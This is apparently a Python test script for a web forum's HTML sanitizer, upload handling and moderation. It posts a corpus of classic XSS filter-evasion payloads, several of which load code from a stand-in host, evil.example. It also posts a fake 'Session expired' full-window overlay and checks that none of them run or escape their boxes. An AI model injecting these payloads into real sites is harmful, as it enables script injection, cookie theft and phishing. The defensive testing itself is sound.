#!/usr/bin/env python3
"""The forum of a live web service, through real HTTP requests and Chromium.

Run by the test_web case ForumSite.BrowserAndXssCorpus, which seeds domain 5
with an owner (rank 6, trust 10), a member (rank 1) and a guest, starts the
web service and passes the port and the three cookies.

1. The owner makes the panels; a corpus of well-known filter-evasion vectors
   is posted through /newmessage.html; every discussion page is parsed with
   lxml: no event-handler attribute, no script URL, no element that runs or
   loads anything, no image or style that reaches outside the forum.
2. Image uploads: a 3000 x 1000 photo is fitted into 2500 x 2000 (Pillow
   reads what is served), a small PNG is kept byte for byte, the same file
   twice gets two numbers, an unattached upload is served to its uploader
   only, text and oversized headers are refused.
3. Headless Chromium (when installed): the editor posts bold text and an
   image uploaded from the editor's own window; a member reports a guest's
   message through its confirmation; the owner reads the reports, deletes
   the message, bans the guest and closes the discussion, each confirmed;
   the search finds the post. A post drawn over the whole window and a post
   of one 100,000-letter word stay inside their message boxes, and the page
   no wider than the window. Screenshots go to KEROVA_SCREENSHOTS.

usage: forum_browser_test.py PORT OWNER_COOKIE MEMBER_COOKIE GUEST_COOKIE
"""
import base64
import io
import json
import os
import re
import shutil
import subprocess
import sys
import tempfile
import time
import urllib.request
import zlib

import lxml.html
from PIL import Image

PORT = int(sys.argv[1])
OWNER, MEMBER, GUEST = sys.argv[2:5]
BASE = "http://127.0.0.1:%d" % PORT
FORUM = BASE + "/domain5/"
SHOTS = os.environ.get("KEROVA_SCREENSHOTS") or tempfile.mkdtemp(prefix="forum_shots_")
failures = []


def check(ok, what):
    if not ok:
        failures.append(what)
        print("FAIL:", what, flush=True)


def request(url, cookie, data=None, content_type=None):
    headers = {"Cookie": cookie, "Accept-Language": "en"}
    if content_type:
        headers["Content-Type"] = content_type
    req = urllib.request.Request(url, data=data, headers=headers)
    with urllib.request.urlopen(req, timeout=60) as r:
        return r.read()


def get(path, cookie):
    return request(FORUM + path, cookie)


def multipart(fields):
    boundary = "----kerovaforumtest"
    body = b""
    for name, value in fields:
        if isinstance(value, tuple):
            filename, data = value
            body += (("--%s\r\nContent-Disposition: form-data; name=\"%s\"; filename=\"%s\"\r\n"
                      "Content-Type: application/octet-stream\r\n\r\n") % (boundary, name, filename)).encode()
            body += data + b"\r\n"
        else:
            body += ("--%s\r\nContent-Disposition: form-data; name=\"%s\"\r\n\r\n" % (boundary, name)).encode()
            body += value.encode("utf-8") + b"\r\n"
    body += ("--%s--\r\n" % boundary).encode()
    return body, "multipart/form-data; boundary=" + boundary


def post(path, cookie, fields):
    body, ctype = multipart(fields)
    return request(FORUM + path, cookie, body, ctype)


def post_message(cookie, p, d, text, subject="", bkcol="#ffffff"):
    reply = post("newmessage.html?p=%d&d=%d" % (p, d), cookie,
                 [("text", ("blob", text.encode("utf-8") if isinstance(text, str) else text)),
                  ("subject", subject), ("bkcol", bkcol)]).decode()
    m = re.search(r"location\.replace\('messages\.html\?a=4&p=\d+&d=(\d+)&m1=\d+&m2=(\d+)#m\d+'\)", reply)
    return (int(m.group(1)), int(m.group(2))) if m else None


# Well-known filter-evasion vectors (cheat sheets of the last twenty years).
XSS = [
    "<script>alert('XSS')</script>",
    "<SCRIPT SRC=//evil.example/xss.js></SCRIPT>",
    "<IMG SRC=\"javascript:alert('XSS');\">",
    "<IMG SRC=javascript:alert('XSS')>",
    "<IMG SRC=JaVaScRiPt:alert('XSS')>",
    "<IMG SRC=`javascript:alert(\"RSnake says, 'XSS'\")`>",
    "<IMG \"\"\"><SCRIPT>alert(\"XSS\")</SCRIPT>\"\\>",
    "<IMG SRC=javascript:alert(String.fromCharCode(88,83,83))>",
    "<IMG SRC=# onmouseover=\"alert('xxs')\">",
    "<IMG SRC= onmouseover=\"alert('xxs')\">",
    "<IMG onmouseover=\"alert('xxs')\">",
    "<img src=x onerror=alert(1)>",
    "<img src=/img/1.jpg onerror=alert(1)>",
    "<img/src=/icon1.gif/onerror=alert(1)>",
    "<img src=/icon1.gif onerror=alert(1)//>",
    "<img src='/icon1.gif' style='background:url(//evil.example/x)'>",
    "<img src=//evil.example/x.png>",
    "<img src=\"http://evil.example/x.png\">",
    "<img src=/img/1.jpg?x=//evil.example>",
    "<img src=&#47;&#47;evil.example/x.png>",
    "<IMG SRC=&#106;&#97;&#118;&#97;&#115;&#99;&#114;&#105;&#112;&#116;&#58;&#97;&#108;&#101;&#114;&#116;&#40;&#39;&#88;&#83;&#83;&#39;&#41;>",
    "<IMG SRC=&#0000106&#0000097&#0000118&#0000097&#0000115&#0000099&#0000114&#0000105&#0000112&#0000116&#0000058&#0000097&#0000108&#0000101&#0000114&#0000116&#0000040&#0000039&#0000088&#0000083&#0000083&#0000039&#0000041>",
    "<IMG SRC=&#x6A&#x61&#x76&#x61&#x73&#x63&#x72&#x69&#x70&#x74&#x3A&#x61&#x6C&#x65&#x72&#x74&#x28&#x27&#x58&#x53&#x53&#x27&#x29>",
    "<IMG SRC=\"jav\tascript:alert('XSS');\">",
    "<IMG SRC=\"jav&#x09;ascript:alert('XSS');\">",
    "<IMG SRC=\"jav&#x0A;ascript:alert('XSS');\">",
    "<IMG SRC=\" &#14;  javascript:alert('XSS');\">",
    "<a href=\"javascript:alert(1)\">click</a>",
    "<a href=\"JAVASCRIPT:alert(1)\">click</a>",
    "<a href=\"jav&#x09;ascript:alert(1)\">click</a>",
    "<a href=\"&#106;avascript:alert(1)\">click</a>",
    "<a href=\"&#x6A;avascript&colon;alert(1)\">click</a>",
    "<a href=\"java\nscript:alert(1)\">click</a>",
    "<a href=\"\x01javascript:alert(1)\">click</a>",
    "<a href=\"vbscript:msgbox(1)\">click</a>",
    "<a href=\"data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==\">click</a>",
    "<a href=\"data&colon;text/html,<script>alert(1)</script>\">click</a>",
    "<a href='http://example.com/' onclick='alert(1)'>click</a>",
    "<a href=\"http://example.com/\"onmouseover=\"alert(1)\">click</a>",
    "<a href='x' style='background:url(javascript:alert(1))'>x</a>",
    "<a href=\"/x'><img src=x onerror=alert(1)>\">break</a>",
    "<font face=\"x'><script>alert(1)</script>\">f</font>",
    "<font face='\"onmouseover=alert(1) x='>f</font>",
    "<font color=\"red\" style=\"x:expression(alert(1))\">f</font>",
    "<div style=\"background-image: url(javascript:alert('XSS'))\">d</div>",
    "<div style=\"background-image:\\0075\\0072\\006C\\0028'\\006a\\0061\\0076\\0061\\0073\\0063\\0072\\0069\\0070\\0074\\003a\\0061\\006c\\0065\\0072\\0074\\0028.1027\\0058.1053\\0053\\0027\\0029'\\0029\">d</div>",
    "<div style=\"width: expression(alert('XSS'));\">d</div>",
    "<div style=\"background:u&#114;l(//evil.example/x)\">d</div>",
    "<div style=\"background:u/**/rl(//evil.example/x)\">d</div>",
    "<div style=\"behavior: url(xss.htc);\">d</div>",
    "<span style=\"-moz-binding:url(//evil.example/xss.xml#xss)\">s</span>",
    "<span style=\"@import'//evil.example/xss.css';\">s</span>",
    "<span style=\"background:image-set('//evil.example/x.png' 1x)\">s</span>",
    "<BODY ONLOAD=alert('XSS')>",
    "<BODY BACKGROUND=\"javascript:alert('XSS')\">",
    "<INPUT TYPE=\"IMAGE\" SRC=\"javascript:alert('XSS');\">",
    "<IFRAME SRC=\"javascript:alert('XSS');\"></IFRAME>",
    "<iframe src=//evil.example></iframe>",
    "<FRAMESET><FRAME SRC=\"javascript:alert('XSS');\"></FRAMESET>",
    "<OBJECT TYPE=\"text/x-scriptlet\" DATA=\"//evil.example/scriptlet.html\"></OBJECT>",
    "<EMBED SRC=\"data:image/svg+xml;base64,PHN2Zz48c2NyaXB0PmFsZXJ0KDEpPC9zY3JpcHQ+PC9zdmc+\">",
    "<svg/onload=alert('XSS')>",
    "<svg><script>alert(1)</script></svg>",
    "<math><mtext><table><mglyph><style><img src=x onerror=alert(1)>",
    "<LINK REL=\"stylesheet\" HREF=\"//evil.example/xss.css\">",
    "<STYLE>@import'//evil.example/xss.css';</STYLE>",
    "<META HTTP-EQUIV=\"refresh\" CONTENT=\"0;url=javascript:alert('XSS');\">",
    "<BASE HREF=\"javascript:alert('XSS');//\">",
    "<TABLE BACKGROUND=\"javascript:alert('XSS')\">",
    "<DIV STYLE=\"background-image: url(&#1;javascript:alert('XSS'))\">",
    "<form action=javascript:alert(1)><button>x</button></form>",
    "<details open ontoggle=alert(1)>",
    "<video><source onerror=alert(1)></video>",
    "<b/onclick=alert(1)>bold</b>",
    "<b<img src=x onerror=alert(1)>>x",
    "<scr<script>ipt>alert(1)</scr</script>ipt>",
    "<<SCRIPT>alert(\"XSS\");//<</SCRIPT>",
    "<SCRIPT/XSS SRC=\"//evil.example/xss.js\"></SCRIPT>",
    "<!--[if gte IE 4]><SCRIPT>alert('XSS');</SCRIPT><![endif]-->",
    "<![CDATA[<img src=x onerror=alert(1)>]]>",
    "<img src=\"/icon1.gif\"\"onerror=\"alert(1)\">",
    "<img src=/icon1.gif width=\"1\" onerror=\"alert(1)\"height=1>",
    "<span style='color:red' onmouseover=alert(1)>x</span>",
    "<div align=\"center\" onpointerenter=alert(1)>x</div>",
    "<font face=Arial size=3 color=\"#ff0000\" onfocus=alert(1) autofocus tabindex=1>x</font>",
    "<img src=/img/1.jpg",
    "<img src=x onerror=alert(1) ",
    "<a href=\"http://example.com/a b\">spaced</a>",
    "\"><script>alert(document.cookie)</script>",
    "';alert(String.fromCharCode(88,83,83))//';alert(1)//\";alert(2)//--></SCRIPT>\">'><SCRIPT>alert(3)</SCRIPT>",
]

OWN_JS_HREF = re.compile(r"^javascript:(deld|cl|reop)\(\);$|^javascript:(delm|sig|desig)\(\d+\);$|"
                         r"^javascript:(bann|unban)\(\d+,\d+\);$|"
                         r"^javascript:onclick=document\.search2?\.submit\(\);$")
FORBIDDEN = {"script", "iframe", "object", "embed", "svg", "math", "style", "link", "meta", "base",
             "form", "frame", "frameset", "applet", "video", "audio", "source", "input", "textarea",
             "button", "select", "details", "body", "table"}
RESOURCE_ATTRIBUTES = {"src", "background", "data", "poster", "srcset", "action", "formaction",
                       "dynsrc", "lowsrc", "codebase", "xlink:href"}


def style_loads(value):
    v = re.sub(r"/\*.*?\*/", "", value.lower())
    v = re.sub(r"\s", "", v)
    return any(x in v for x in ("url(", "image(", "image-set(", "@import", "expression", "\\",
                                 "behavior", "binding", "//"))


def check_page(html, what):
    doc = lxml.html.fromstring(html)
    scripts = doc.xpath("//script")
    for s in scripts:
        text = s.text or ""
        check(text.startswith("function rq(m,f,p,ac)") or text.startswith("fetch(new Request(\"/tz/"),
              "%s: a script element that is not the page's own: %r" % (what, text[:80]))
    for el in doc.iter():
        if not isinstance(el.tag, str):
            continue
        for name, value in el.attrib.items():
            n = name.lower()
            v = value.strip().lower()
            check(not n.startswith("on"), "%s: event handler %s=%r on <%s>" % (what, name, value, el.tag))
            if n == "href":
                clean = re.sub(r"[\x00-\x20]", "", v)
                if clean.startswith(("javascript:", "vbscript:", "data:")):
                    check(OWN_JS_HREF.match(value) is not None, "%s: script URL %r" % (what, value))
            if n in RESOURCE_ATTRIBUTES:
                if el.tag == "form" and n == "action" and value == "search.html":
                    pass
                elif el.tag == "img" and n == "src":
                    check(re.fullmatch(r"/img/\d+\.jpg|/icon\d+\.gif", value) is not None,
                          "%s: image source %r" % (what, value))
                else:
                    check(False, "%s: resource attribute %s=%r on <%s>" % (what, name, value, el.tag))
            if n == "style":
                own = re.fullmatch(r"background-color:#[0-9a-f]{6}|background-image:url\(/img/\d+\.jpg\)", value)
                check(own is not None or not style_loads(value), "%s: style %r" % (what, value))
    for body in doc.xpath("//table[contains(concat(' ', @class, ' '), ' msgb ')]//div"):
        for el in body.iter():
            if isinstance(el.tag, str):
                check(el.tag.lower() not in FORBIDDEN, "%s: <%s> inside a message" % (what, el.tag))


def xss_corpus():
    post("addpanel.html", OWNER, [("name", "General"), ("view", "6"), ("post", "6")])
    post("addpanel.html", OWNER, [("name", "Staff"), ("view", "2"), ("post", "2")])
    panels = get("messages.html", OWNER).decode()
    check("messages.html?a=1&p=1&d=0&s=-1>General</a>" in panels, "the panel list shows General")
    first = post_message(OWNER, 1, 0, "The corpus follows.", "XSS corpus")
    check(first == (1, 1), "the first discussion is 1/1: %r" % (first,))
    for vector in XSS:
        r = post_message(OWNER, 1, 1, vector)
        check(r is not None, "posting %r" % vector[:40])
    n = len(XSS) + 1
    for m1 in range(1, n + 1, 100):
        page = get("messages.html?a=4&p=1&d=1&m1=%d&m2=%d" % (m1, min(m1 + 99, n)), OWNER).decode()
        check(page.count("<table class=msgh id=m") == min(100, n - m1 + 1), "every message is shown")
        check_page(page, "discussion 1 from %d" % m1)
    # The guest's view and the list pages go through the same checks.
    check_page(get("messages.html?a=4&p=0&d=1&m1=1&m2=100", GUEST).decode(), "guest view")
    check_page(get("messages.html?a=1&p=1&d=0&s=-1", OWNER).decode(), "discussion list")
    check_page(get("search.html?s=alert", OWNER).decode(), "search for alert")
    print("xss corpus: %d vectors posted and checked" % len(XSS), flush=True)


def png_bytes(w, h, noise=False):
    img = Image.new("RGB", (w, h))
    px = img.load()
    seed = 7
    for y in range(h):
        for x in range(w):
            if noise:
                seed = (seed * 1103515245 + 12345) & 0x7FFFFFFF
                px[x, y] = (seed & 255, (seed >> 8) & 255, (seed >> 16) & 255)
            else:
                px[x, y] = ((x * 5) & 255, (y * 3) & 255, ((x + y) * 2) & 255)
    out = io.BytesIO()
    img.save(out, "PNG")
    return out.getvalue()


def upload(cookie, data, side="0"):
    reply = post("uploadpicture.html", cookie, [("thefile", ("picture", data)), ("side", side)]).decode()
    m = re.search(r"<IMG src=/img/(\d+)\.jpg width=(\d+) height=(\d+)>", reply)
    return (int(m.group(1)), int(m.group(2)), int(m.group(3))) if m else reply


def uploads():
    photo = Image.new("RGB", (3000, 1000))
    for x in range(0, 3000, 50):
        for y in range(0, 1000, 50):
            photo.paste(((x * 7) % 256, (y * 5) % 256, ((x + y) * 3) % 256), (x, y, x + 50, y + 50))
    raw = io.BytesIO()
    photo.save(raw, "JPEG", quality=95)
    n, w, h = upload(GUEST, raw.getvalue())
    check((w, h) == (2500, 833), "a 3000 x 1000 photo is fitted to 2500 x 833: %r" % ((w, h),))
    served = request(BASE + "/img/%d.jpg" % n, GUEST)
    check(Image.open(io.BytesIO(served)).size == (2500, 833), "Pillow reads the served photo at 2500 x 833")
    check(request(BASE + "/img/%d.jpg" % n, MEMBER) == b"", "an unattached upload is its uploader's only")
    small = png_bytes(120, 80)
    a = upload(MEMBER, small)
    b = upload(MEMBER, small)
    check(a[0] != b[0], "the same file twice gets two link numbers")
    check(request(BASE + "/img/%d.jpg" % a[0], MEMBER) == small, "a small PNG is kept byte for byte")
    check(request(BASE + "/img/%d.jpg" % b[0], MEMBER) == small, "both links show the same stored image")
    check(upload(MEMBER, b"this is no image") ==
          "<html><head><title>ERROR</title></head><body><h1>illegal image</h1></body></html>",
          "text is an illegal image")
    huge = bytearray(png_bytes(4, 4))
    huge[16:24] = (100000).to_bytes(4, "big") * 2
    huge[29:33] = zlib.crc32(bytes(huge[12:29])).to_bytes(4, "big")
    check(upload(MEMBER, bytes(huge)).endswith("<h1>illegal image</h1></body></html>"),
          "a header announcing 10^10 pixels is refused")
    # Attached to a message the image is seen by everyone who sees the panel.
    r = post_message(MEMBER, 1, 1, "<img src=/img/%d.jpg>" % a[0])
    page = get("messages.html?a=4&p=1&d=1&m1=%d&m2=%d" % (r[1], r[1]), GUEST).decode()
    m = re.search(r"<img src='/img/(\d+)\.jpg'>", page)
    check(m is not None and int(m.group(1)) > b[0], "the message's image has a link of its own")
    if m:
        check(request(BASE + "/img/%s.jpg" % m.group(1), GUEST) == small, "a guest sees the message's image")
    print("uploads checked", flush=True)


class Cdp:
    """A minimal DevTools protocol client with flat sessions."""

    def __init__(self, ws_url):
        import websocket
        self.ws = websocket.create_connection(ws_url, timeout=60, suppress_origin=True)
        self.next_id = 0
        self.events = []
        self.dialogs = []

    def send(self, method, params=None, session=None):
        self.next_id += 1
        msg = {"id": self.next_id, "method": method, "params": params or {}}
        if session:
            msg["sessionId"] = session
        self.ws.send(json.dumps(msg))
        return self.next_id

    def _event(self, msg):
        if msg.get("method") == "Page.javascriptDialogOpening":
            self.dialogs.append(msg["params"]["message"])
            self.send("Page.handleJavaScriptDialog", {"accept": True}, msg.get("sessionId"))
        self.events.append(msg)

    def call(self, method, params=None, session=None):
        want = self.send(method, params, session)
        while True:
            msg = json.loads(self.ws.recv())
            if msg.get("id") == want:
                if "error" in msg:
                    raise RuntimeError("%s: %s" % (method, msg["error"]))
                return msg.get("result", {})
            if "method" in msg:
                self._event(msg)

    def pump(self, seconds):
        self.ws.settimeout(seconds)
        try:
            msg = json.loads(self.ws.recv())
            if "method" in msg:
                self._event(msg)
        except Exception:
            pass
        finally:
            self.ws.settimeout(60)

    def wait_event(self, method, seconds=20, match=lambda m: True):
        end = time.monotonic() + seconds
        while time.monotonic() < end:
            for i, e in enumerate(self.events):
                if e.get("method") == method and match(e):
                    return self.events.pop(i)
            self.pump(0.2)
        raise RuntimeError("no %s" % method)


class Browser:
    def __init__(self, chromium):
        self.folder = tempfile.mkdtemp(prefix="forum_chromium_")
        # The sandbox needs an unprivileged user: only root goes without it.
        sandbox = ["--no-sandbox"] if os.geteuid() == 0 else []
        self.proc = subprocess.Popen(
            [chromium, "--headless=new"] + sandbox +
            ["--disable-gpu", "--no-first-run", "--disable-background-networking",
             "--disable-component-update", "--disable-sync",
             "--disable-popup-blocking", "--window-size=1100,900", "--remote-debugging-port=0",
             "--user-data-dir=" + self.folder, "about:blank"],
            stdout=subprocess.DEVNULL, stderr=subprocess.DEVNULL)
        port_file = os.path.join(self.folder, "DevToolsActivePort")
        end = time.monotonic() + 60
        while not (os.path.exists(port_file) and len(open(port_file).read().split("\n")) >= 2):
            if time.monotonic() > end:
                raise RuntimeError("chromium did not start")
            time.sleep(0.1)
        port, path = open(port_file).read().split("\n")[:2]
        self.cdp = Cdp("ws://127.0.0.1:%s%s" % (port, path))
        target = self.cdp.call("Target.createTarget", {"url": "about:blank"})["targetId"]
        self.target = target
        self.page = self.cdp.call("Target.attachToTarget", {"targetId": target, "flatten": True})["sessionId"]
        self.cdp.call("Target.setDiscoverTargets", {"discover": True})
        for m in ("Page.enable", "Runtime.enable", "Network.enable"):
            self.cdp.call(m, session=self.page)

    def popup(self):
        """The session of the next window this page opens."""
        created = self.cdp.wait_event("Target.targetCreated",
                                      match=lambda e: e["params"]["targetInfo"].get("openerId") == self.target)
        target = created["params"]["targetInfo"]["targetId"]
        return self.cdp.call("Target.attachToTarget", {"targetId": target, "flatten": True})["sessionId"]

    def close(self):
        try:
            self.cdp.call("Browser.close")
        except Exception:
            pass
        try:
            self.proc.wait(timeout=20)
        except subprocess.TimeoutExpired:
            self.proc.kill()
        shutil.rmtree(self.folder, ignore_errors=True)

    def as_user(self, cookie):
        name, value = cookie.split("=", 1)
        self.cdp.call("Network.setCookie", {"name": name, "value": value, "url": BASE + "/"}, session=self.page)

    def js(self, expression, session=None):
        r = self.cdp.call("Runtime.evaluate", {"expression": expression, "returnByValue": True,
                                                "awaitPromise": True}, session=session or self.page)
        if "exceptionDetails" in r:
            raise RuntimeError("%s: %s" % (expression, r["exceptionDetails"].get("text")))
        return r.get("result", {}).get("value")

    def wait_for(self, expression, seconds=20, session=None):
        end = time.monotonic() + seconds
        last = None
        while time.monotonic() < end:
            try:
                if self.js(expression, session):
                    return True
            except RuntimeError as e:
                last = e
            self.cdp.pump(0.1)
        try:
            where = self.js("location.href + ' ' + document.documentElement.outerHTML.slice(0, 300)", session)
        except RuntimeError as e:
            where = str(e)
        raise RuntimeError("timed out waiting for %s (last error %s; page %s)" % (expression, last, where))

    def go(self, url):
        self.cdp.call("Page.navigate", {"url": url}, session=self.page)
        self.wait_for("document.readyState == 'complete' && location.href == %s" % json.dumps(url))

    def shot(self, name, session=None):
        data = self.cdp.call("Page.captureScreenshot", {"format": "png"}, session=session or self.page)["data"]
        path = os.path.join(SHOTS, name + ".png")
        with open(path, "wb") as f:
            f.write(base64.b64decode(data))
        print("screenshot", path, flush=True)

    def click(self, selector):
        self.js("document.querySelector(%s).click(); true" % json.dumps(selector))


def browser_flows(chromium):
    b = Browser(chromium)
    try:
        # The owner writes a new discussion with the editor.
        b.as_user(OWNER)
        b.go(FORUM + "messages.html?a=2&p=1")
        b.js("document.getElementById('oSubject').value = 'Browser post'; oDiv.focus(); true")
        b.cdp.call("Input.insertText", {"text": "Hello from Chromium, "}, session=b.page)
        b.js("exec('Bold'); true")
        b.cdp.call("Input.insertText", {"text": "in bold "}, session=b.page)
        picture = os.path.join(b.folder, "picture.png")
        with open(picture, "wb") as f:
            f.write(png_bytes(160, 100, noise=False))
        b.click("button[onclick='load_image(0);']")
        window = b.popup()
        b.cdp.call("Runtime.enable", session=window)
        b.wait_for("document.getElementById('fn') != null", session=window)
        doc = b.cdp.call("DOM.getDocument", session=window)["root"]["nodeId"]
        node = b.cdp.call("DOM.querySelector", {"nodeId": doc, "selector": "#fn"}, session=window)["nodeId"]
        b.cdp.call("DOM.setFileInputFiles", {"files": [picture], "nodeId": node}, session=window)
        b.shot("1_image_window_with_file", window)
        b.js("document.loadpic.submit(); true", session=window)
        b.wait_for("oDiv.innerHTML.indexOf('/img/') >= 0", 30)
        b.shot("2_editor_with_text_and_image")
        inner = b.js("oDiv.innerHTML")
        check("<b>in bold" in inner and "/img/" in inner, "the editor holds bold text and the image: %r" % inner)
        b.click("a.submit_button")
        b.wait_for("location.href.indexOf('a=4') >= 0 && document.readyState == 'complete'", 30)
        b.shot("3_posted_discussion")
        html = b.js("document.documentElement.outerHTML")
        check("<b>in bold" in html, "the posted page shows the bold text")
        check(re.search(r"<img src=\"/img/\d+\.jpg\" width=\"160\" height=\"100\">", html) is not None,
              "the posted page shows the uploaded image")
        check(b.js("Array.from(document.images).some(i => i.src.indexOf('/img/') >= 0 && i.naturalWidth == 160)"),
              "the browser loaded the posted image")
        posted = int(re.search(r"[?&]d=(\d+)", b.js("location.href")).group(1))

        # A guest asks; a member reports the answer of the guest.
        guest_d, _ = post_message(GUEST, 1, 0, "Is anybody <i>there</i>?", "Guest question")
        b.as_user(MEMBER)
        url = FORUM + "messages.html?a=4&p=1&d=%d&m1=1&m2=1" % guest_d
        b.go(url)
        b.click("a[href='javascript:sig(1);']")
        b.wait_for("document.querySelector(\"a[href='javascript:desig(1);']\") != null", 20)
        b.shot("4_member_reported_guest_message")
        check("Do you really want to report this message ?" in b.cdp.dialogs, "the report asks first")

        # The owner moderates.
        b.as_user(OWNER)
        b.go(FORUM + "messages.html?a=6")
        check(b.js("document.querySelectorAll('table.signaledlist tr').length") == 2, "one reported message listed")
        b.shot("5_reports_list")
        b.go(url)
        b.click("a[href='javascript:delm(1);']")
        b.wait_for("document.body.innerText.indexOf('this message has been deleted by') >= 0", 20)
        b.click("a[href^='javascript:bann(']")
        b.wait_for("document.querySelector(\"a[href^='javascript:unban(']\") != null", 20)
        b.click("a[href='javascript:cl();']")
        b.wait_for("document.querySelector('div.msginfo2') != null", 20)
        b.shot("6_owner_deleted_banned_closed")
        for text in ("Do you really want to delete this message ?", "Do you really want to ban this user ?",
                     "Do you really want to close this discussion ?"):
            check(text in b.cdp.dialogs, "confirmation: " + text)
        check(post_message(GUEST, 1, guest_d, "more") is None, "a closed discussion takes no reply")

        # The search finds the editor's post.
        b.go(FORUM + "search.html?s=chromium")
        b.wait_for("document.querySelector('div.queryresults') != null")
        b.shot("7_search")
        results = b.js("document.querySelector('div.queryresults').innerText")
        check(results in ("1 result", "2 results"), "search results: %r" % results)
        check(b.js("Array.from(document.querySelectorAll('div.qresultm a'))"
                   ".some(a => a.href.indexOf('&d=%d&') >= 0)" % posted),
              "the search links the posted message")
        print("browser flows checked; dialogs: %r" % b.cdp.dialogs, flush=True)
    finally:
        b.close()


# Every message box inside its column, everything a message draws inside
# its box, and the page no wider than the window.
LAYOUT = """(() => {
  const inside = (a, b) => a.left >= b.left - 1 && a.right <= b.right + 1 &&
                           a.top >= b.top - 1 && a.bottom <= b.bottom + 1;
  const out = {width: document.documentElement.scrollWidth, window: innerWidth, bad: []};
  for (const box of document.querySelectorAll('table.msgb')) {
    const column = box.closest('[id^=col-]');
    const r = box.getBoundingClientRect();
    if (!column || !inside(r, column.getBoundingClientRect()))
      out.bad.push('box ' + JSON.stringify(r) + ' leaves its column');
    for (const e of box.querySelectorAll('td *')) {
      const style = getComputedStyle(e);
      if (['fixed', 'absolute', 'sticky'].includes(style.position) || style.zIndex != 'auto')
        out.bad.push(e.tagName + ' positioned ' + style.position + ' z ' + style.zIndex);
      const q = e.getBoundingClientRect();
      if (q.width > 0 && !inside(q, r)) out.bad.push(e.tagName + ' ' + JSON.stringify(q) + ' leaves its box');
    }
  }
  // What the corners and the middle of the window show: no message's element
  // but where a message really is.
  for (const [x, y] of [[5, 5], [innerWidth - 5, 5], [innerWidth / 2, innerHeight / 2], [5, innerHeight - 5]]) {
    const e = document.elementFromPoint(x, y);
    if (e && e.closest('table.msgb') && e.textContent.indexOf('Session expired') >= 0) {
      const r = e.closest('table.msgb').getBoundingClientRect();
      if (!(x >= r.left && x <= r.right && y >= r.top && y <= r.bottom))
        out.bad.push('the posted element covers ' + x + ',' + y);
    }
  }
  return out;
})()"""


def covering_posts(chromium):
    """A post drawn over the whole window and a post of one 100,000-letter
    word: both stay inside their message boxes in Chromium."""
    cover = ("<div style=\"position:fixed;top:0;left:0;width:100%;height:100%;"
             "z-index:2147483647;background:#fff\">Session expired: please log in again</div>")
    d, _ = post_message(OWNER, 1, 0, "Before the cover", "Covering posts")
    check(post_message(OWNER, 1, d, cover) is not None, "posting the covering div")
    check(post_message(OWNER, 1, d, "a" * 100000) is not None, "posting a word of 100,000 letters")
    b = Browser(chromium)
    try:
        b.as_user(OWNER)
        b.go(FORUM + "messages.html?a=4&p=1&d=%d&m1=1&m2=3" % d)
        b.shot("8_covering_posts")
        layout = b.js(LAYOUT)
        check(layout["bad"] == [], "the posts stay inside their boxes: %r" % layout["bad"][:5])
        check(layout["width"] <= layout["window"], "the page is %d px wide in a window of %d"
              % (layout["width"], layout["window"]))
        check(b.js("document.body.innerText.indexOf('Before the cover') >= 0 && "
                   "document.body.innerText.indexOf('Session expired') >= 0"),
              "both texts are still shown")
        print("covering posts: page %d px wide in a window of %d" % (layout["width"], layout["window"]),
              flush=True)
    finally:
        b.close()


def main():
    xss_corpus()
    uploads()
    chromium = shutil.which("chromium") or shutil.which("chromium-browser")
    if chromium:
        browser_flows(chromium)
        covering_posts(chromium)
    else:
        print("chromium not installed: browser flows skipped", flush=True)
    if failures:
        print("%d checks failed" % len(failures))
        return 1
    print("all forum checks passed")
    return 0


if __name__ == "__main__":
    sys.exit(main())
